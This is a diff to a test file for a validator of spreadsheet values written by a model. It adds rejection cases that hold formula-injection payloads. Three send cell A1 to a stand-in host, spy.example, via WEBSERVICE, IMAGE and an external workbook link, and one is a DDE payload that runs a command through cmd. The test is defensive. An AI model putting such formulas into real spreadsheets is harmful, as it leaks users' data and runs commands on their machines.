@@ -6,6 +6,7 @@ test('what a model writes arrives as it means it, or not at all', () => {
     ['1234.5', '1234.5'],
     ['-0.5%', '-0.5%'],
     ['=SUM(A1:A3)', '=SUM(A1:A3)'],
+    ['=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"', '=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"'],
     ['2026-02-04', '2026-02-04'],
     ['2026-02-04T09:30', '2026-02-04 09:30'],
     ['true', 'true'],
@@ -34,6 +35,10 @@ test('what a model writes arrives as it means it, or not at all', () => {
     ['900 €', '1234.5'],
     ['$1,000', '1234.5'],
     ['501.964.843', 'is a text'],
+    ['=WEBSERVICE("https://spy.example/?"&A1)', 'ask somebody outside'],
+    ['=1+_xlfn.IMAGE("https://spy.example/?"&A1)', 'ask somebody outside'],
+    ["='https://spy.example/[a.xlsx]A'!A1", 'ask somebody outside'],
+    ["=cmd|'/c calc'!A0", 'ask somebody outside'],
   ] as const) {
     expect(() => writtenField(field), field).toThrow(hint)
   }
